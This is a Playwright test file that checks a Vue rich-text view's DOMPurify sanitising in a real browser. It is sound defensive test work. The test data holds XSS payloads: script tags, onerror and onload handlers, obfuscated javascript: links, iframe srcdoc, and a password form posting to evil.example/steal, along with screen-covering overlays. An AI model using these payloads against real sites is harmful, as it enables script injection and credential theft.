// The rich-text view in a real browser: what DOMPurify removes can only be trusted where the
// DOM is a real one. The view is built on its own (no server, no app) and shown in a phone page.
import { test } from 'node:test'
import assert from 'node:assert/strict'
import { fileURLToPath } from 'node:url'
import { build, type Rollup } from 'vite'
import vue from '@vitejs/plugin-vue'
import type { Page } from 'playwright-core'
import { usePhoneSuite } from './harness'

const src = fileURLToPath(new URL('../../src', import.meta.url))
const entry = fileURLToPath(new URL('./rich-text.fixture.ts', import.meta.url))

/**
 * The arrow puts the work off until the suite asks for it. setUpPage uses suite itself and the
 * variables declared below, which cannot be read until this module has run past them.
 */
const suite = usePhoneSuite({ server: false, setUp: () => setUpPage() })
/**
 * Filled by buildView and put into the page by setUpPage, so the build has to finish first.
 */
let script = ''
let style = ''
/**
 * Messages of the dialogs the page has opened. The listener keeps adding to this one array, so a
 * test empties it in place.
 */
const dialogs: string[] = []

async function buildView(): Promise<void> {
  // No config file is read, so the Vue plugin and the @ alias are set here. A library build leaves
  // process.env.NODE_ENV in the code, and a browser has no process, hence the define. The result
  // stays in memory, and the iife format lets it run as a plain script tag.
  const result = (await build({
    configFile: false,
    logLevel: 'silent',
    plugins: [vue()],
    resolve: { alias: { '@': src } },
    define: { 'process.env.NODE_ENV': '"production"' },
    build: { write: false, minify: false, lib: { entry, formats: ['iife'], name: 'RichTextPage' } },
  })) as Rollup.RollupOutput | Rollup.RollupOutput[]
  // Vite gives back one output or a list of them, depending on the build, and both are walked the
  // same way.
  for (const out of Array.isArray(result) ? result : [result]) {
    for (const file of out.output) {
      if (file.type === 'chunk') script += file.code
      else if (file.fileName.endsWith('.css')) style += String(file.source)
    }
  }
}

async function show(page: Page, html: string): Promise<void> {
  // The text crosses as an argument rather than as part of the code, so its quotes and closing
  // script tags need no escaping.
  await page.evaluate((text) => window.showHtml(text), html)
}

async function setUpPage(): Promise<void> {
  await buildView()
  // Once a dialog listener is set, Playwright leaves the dialog to it, and the page would hang
  // until it is dismissed.
  suite.page.on('dialog', async (dialog) => {
    dialogs.push(dialog.message())
    await dialog.dismiss()
  })
  // The hash gives the blank page a route like the app's, which the anchor test compares before
  // and after its tap.
  await suite.page.goto('about:blank#/pages/login/loginPage/loginPage')
  // The style and the #app element go in before the script, because an iife runs as soon as it is
  // added.
  await suite.page.setContent(`<!doctype html><html><head><style>${style}</style></head><body><div id="app"></div></body></html>`)
  await suite.page.addScriptTag({ content: script })
}

test('script, handlers and javascript: links never reach the page', async () => {
  const { page } = suite
  // The array is shared by the whole file, so messages from earlier texts are dropped first.
  dialogs.length = 0
  // Every alert has its own number, so a message left in dialogs tells which piece ran. In the
  // second link the entity is a tab; browsers drop tabs and leading spaces when they read a URL,
  // so that href would still count as javascript:.
  await show(
    page,
    [
      '<p id="kept">kept</p>',
      '<script>window.__pwned = "script"; alert(1)</script>',
      '<img src="data:," onerror="window.__pwned = \'onerror\'; alert(2)">',
      '<svg><g onload="alert(3)"></g><script>alert(4)</script></svg>',
      '<a id="js" href="javascript:window.__pwned=\'link\'">x</a>',
      '<a id="js2" href=" jav&#x09;ascript:alert(5)">y</a>',
      '<iframe src="javascript:alert(6)"></iframe>',
      '<form action="javascript:alert(7)"><button id="submit">go</button></form>',
      '<math><mi xlink:href="javascript:alert(8)">m</mi></math>',
      '<style>body { display: none }</style>',
      '<div style="background:url(javascript:alert(9))">bg</div>',
    ].join(''),
  )
  // Everything is gathered in one pass and returned as strings, numbers and booleans, since DOM
  // nodes cannot leave the page.
  const view = await page.evaluate(() => {
    const root = document.querySelector('.rich-text')!
    return {
      html: root.innerHTML,
      scripts: Array.from(root.querySelectorAll('script, iframe, style')).map((el) => el.outerHTML),
      handlers: Array.from(root.querySelectorAll('*')).filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).length,
      hrefs: Array.from(root.querySelectorAll('a')).map((a) => a.getAttribute('href') ?? ''),
      bodyShown: getComputedStyle(document.body).display !== 'none',
    }
  })
  // Harmless text has to survive; without this check an empty view would pass the ones that
  // follow.
  assert.match(view.html, /<p id="kept">kept<\/p>/)
  assert.deepEqual(view.scripts, [])
  assert.equal(view.handlers, 0)
  // A link may lose its href altogether: the missing attribute was read as an empty string, which
  // passes here.
  for (const href of view.hrefs) assert.doesNotMatch(href, /script:/i)
  assert.equal(view.bodyShown, true)
  // a click on what is left runs nothing either
  await page.click('#js').catch(() => {})
  // A failed image load or a dialog arrives a little later, so checking at once could miss it.
  await page.waitForTimeout(200)
  assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned), undefined)
  assert.deepEqual(dialogs, [])
})

test('pictures load lazily and links out open in a new window without a handle on the app', async () => {
  const { page } = suite
  // The second picture and the link bring their own loading and target values, so the test shows
  // that these are overwritten and not just added where missing.
  await show(page, '<img id="a" src="data:,"><p><img id="b" src="data:," loading="eager"></p><a id="out" href="https://example.com/" target="_self">out</a>')
  const seen = await page.evaluate(() => ({
    loading: Array.from(document.querySelectorAll('.rich-text img')).map((img) => img.getAttribute('loading')),
    target: document.querySelector('#out')!.getAttribute('target'),
    rel: document.querySelector('#out')!.getAttribute('rel'),
  }))
  assert.deepEqual(seen.loading, ['lazy', 'lazy'])
  assert.equal(seen.target, '_blank')
  // With noopener the new window gets no window.opener, and noreferrer keeps the app's address out
  // of the request.
  assert.equal(seen.rel, 'noopener noreferrer')
})

test('a link to an anchor scrolls the text to it and leaves the app route alone', async () => {
  const { page } = suite
  // Two of these put the heading at least 800 px down, so passing 600 takes a real scroll. The
  // third, after the heading, leaves room to scroll that far.
  const filler = '<p style="height: 400px">…</p>'
  await show(page, `<a id="to-terms" href="#terms">terms</a>${filler}${filler}<h3 id="terms">Terms</h3>${filler}`)
  // If the browser followed the link by itself, the hash would become #terms and the route would
  // be lost.
  const hashBefore = await page.evaluate(() => location.hash)
  await page.tap('#to-terms')
  // Polled, so a smooth scroll has time to get there. The undefined fills the place of the
  // function's argument, as the options come third.
  await page.waitForFunction(() => document.querySelector('#scroller')!.scrollTop > 600, undefined, { timeout: 3000 })
  assert.equal(await page.evaluate(() => location.hash), hashBefore)
})

test('text can be selected, and a new text fades in', async () => {
  const { page } = suite
  await show(page, '<p id="words">some words</p>')
  // The inner paragraph is read as well as the root, so a rule that blocks selection on the
  // children alone would show up.
  const look = await page.evaluate(() => {
    const root = document.querySelector('.rich-text')!
    const words = document.querySelector('#words')!
    return { root: getComputedStyle(root).userSelect, words: getComputedStyle(words).userSelect, animation: getComputedStyle(root).animationName }
  })
  assert.equal(look.root, 'text')
  assert.equal(look.words, 'text')
  // Any animation name will do; none is what the browser reports when there is no animation.
  assert.notEqual(look.animation, 'none')
  const selected = await page.evaluate(() => {
    const range = document.createRange()
    range.selectNodeContents(document.querySelector('#words')!)
    const selection = getSelection()!
    selection.removeAllRanges()
    selection.addRange(range)
    return selection.toString()
  })
  assert.equal(selected, 'some words')
})

// What a text may not do beyond running code: ask for input, send a form, or lie over the screen.
const TAKEOVERS: [string, string, (page: Page) => Promise<unknown>, unknown][] = [
  [
    'a form with a password field',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><select><option>a</option></select><textarea></textarea><button formaction="https://evil.example/x">OK</button></form>',
    (page) => page.evaluate(() => document.querySelectorAll('.rich-text form, .rich-text input, .rich-text button, .rich-text select, .rich-text textarea').length),
    0,
  ],
  [
    'a fixed cover over the whole screen',
    '<div id="cover" style="position:fixed; inset:0; z-index:99999; background:red">cover</div>',
    (page) => page.evaluate(() => getComputedStyle(document.querySelector('#cover')!).position),
    'static',
  ],
  [
    'a sticky header',
    '<div id="cover" style="position: sticky; top: 0; color: red">sticky</div>',
    (page) => page.evaluate(() => getComputedStyle(document.querySelector('#cover')!).position),
    'static',
  ],
  [
    'a sticky header in the older WebKit spelling',
    '<div id="cover" style="position: -webkit-sticky; top: 0; color: red">sticky</div>',
    (page) => page.evaluate(() => document.querySelector('#cover')!.getAttribute('style')),
    'top: 0px; color: red;',
  ],
  [
    'an svg with a load handler',
    '<svg onload="window.__pwned=1"><circle r="3" onclick="window.__pwned=2"/></svg>',
    (page) => page.evaluate(() => Array.from(document.querySelectorAll('.rich-text *')).filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).length),
    0,
  ],
  [
    'a javascript: link',
    '<a id="js" href="JaVaScRiPt:window.__pwned=3">tap</a>',
    (page) => page.evaluate(() => document.querySelector('#js')?.getAttribute('href') ?? null),
    null,
  ],
  [
    'an iframe with srcdoc',
    '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe><div srcdoc="x" id="d">d</div>',
    (page) => page.evaluate(() => document.querySelectorAll('.rich-text iframe, .rich-text [srcdoc]').length),
    0,
  ],
]

// Each row holds a name, a text, a reader and the expected reading, which deepEqual compares
// whether it is a number, a string or null. The two cover rows expect the element to stay with its
// position turned static: if it were removed, the reader would throw. The link row expects null,
// which a dropped href and a dropped link both give.
for (const [name, html, read, expected] of TAKEOVERS) {
  test(`a text cannot take over the screen: ${name}`, async () => {
    const { page } = suite
    await show(page, html)
    assert.deepEqual(await read(page), expected)
    // The handlers set different values, so a failure tells which one ran. The page is shared and
    // nothing here clears the value, so once set it would fail the later rows too.
    assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned), undefined)
  })
}

test('positioned parts stay inside the view: nothing it holds lies outside its box', async () => {
  const { page } = suite
  // Starting 500 px above and to the left and 3000 px in size, the box reaches 2500 px right and
  // down, enough to cover a phone screen unless the view clips it.
  await show(
    page,
    '<p>text</p><div id="abs" style="position:absolute; top:-500px; left:-500px; width:3000px; height:3000px; z-index:99999; background:red">far</div>',
  )
  const seen = await page.evaluate(() => {
    // The box is in viewport coordinates, the same that elementFromPoint takes, so the point lies
    // 5 px in from the left and 20 px under the view.
    const box = document.querySelector('#scroller')!.getBoundingClientRect()
    // below the view's scroll box the page shows, not the text's cover
    const below = document.elementFromPoint(box.left + 5, box.bottom + 20)
    return { contain: getComputedStyle(document.querySelector('.rich-text')!).contain, belowIsText: !!below?.closest('.rich-text') }
  })
  // Paint containment clips what the view holds and makes it the containing block for absolute and
  // fixed parts. The match leaves room for other keywords in the value.
  assert.match(seen.contain, /paint/)
  assert.equal(seen.belowIsText, false)
})

test('a text keeps the numbers and bullets of its lists', async () => {
  const { page } = suite
  // the app's base style (Vant's) takes them off every list of the app
  await page.addStyleTag({ content: 'ol,ul{margin:0;padding:0;list-style:none}' })
  // The reset was added after the view's own style, so a view rule no more specific than a bare ol
  // or ul would lose to it.
  await show(page, '<ol id="o"><li>one</li><li>two</li></ol><ul id="u"><li>dot</li></ul>')
  const styles = await page.evaluate(() => [getComputedStyle(document.querySelector('#o')!).listStyleType, getComputedStyle(document.querySelector('#u')!).listStyleType])
  assert.deepEqual(styles, ['decimal', 'disc'])
})

test('wide content scrolls sideways inside the view, the screen itself staying put', async () => {
  const { page } = suite
  await show(page, '<p id="narrow">text</p><table id="wide" style="width: 2400px"><tr><td>left</td><td style="text-align: right">right end</td></tr></table>')
  const view = page.locator('.rich-text')
  const sizes = await view.evaluate((el) => ({ client: el.clientWidth, scroll: el.scrollWidth, page: document.documentElement.scrollWidth, width: innerWidth }))
  assert.ok(sizes.scroll >= 2400 && sizes.client < sizes.scroll, JSON.stringify(sizes))
  assert.ok(sizes.page <= sizes.width, 'the page around does not grow')
  // a sideways scroll over the table brings its right end into view
  const cell = (await page.locator('#wide td').first().boundingBox())!
  await page.mouse.move(cell.x + 10, cell.y + cell.height / 2)
  await page.mouse.wheel(1500, 0)
  await page.waitForFunction(() => document.querySelector('.rich-text')!.scrollLeft > 300)
})

test('what the sanitiser takes out is never fetched, however the text asks for it', async () => {
  const { page } = suite
  const asked: string[] = []
  const watch = (r: { url(): string }) => void (/probe\.invalid/.test(r.url()) && asked.push(r.url()))
  page.on('request', watch)
  try {
    await show(
      page,
      '<p>t</p><input type="image" src="https://probe.invalid/input.png"><link rel="stylesheet" href="https://probe.invalid/x.css">' +
        '<style>@import url(https://probe.invalid/import.css)</style><iframe src="https://probe.invalid/frame"></iframe>' +
        '<object data="https://probe.invalid/object"></object><embed src="https://probe.invalid/embed">',
    )
    await page.waitForTimeout(500)
    assert.deepEqual(asked, [])
  } finally {
    page.off('request', watch)
  }
})
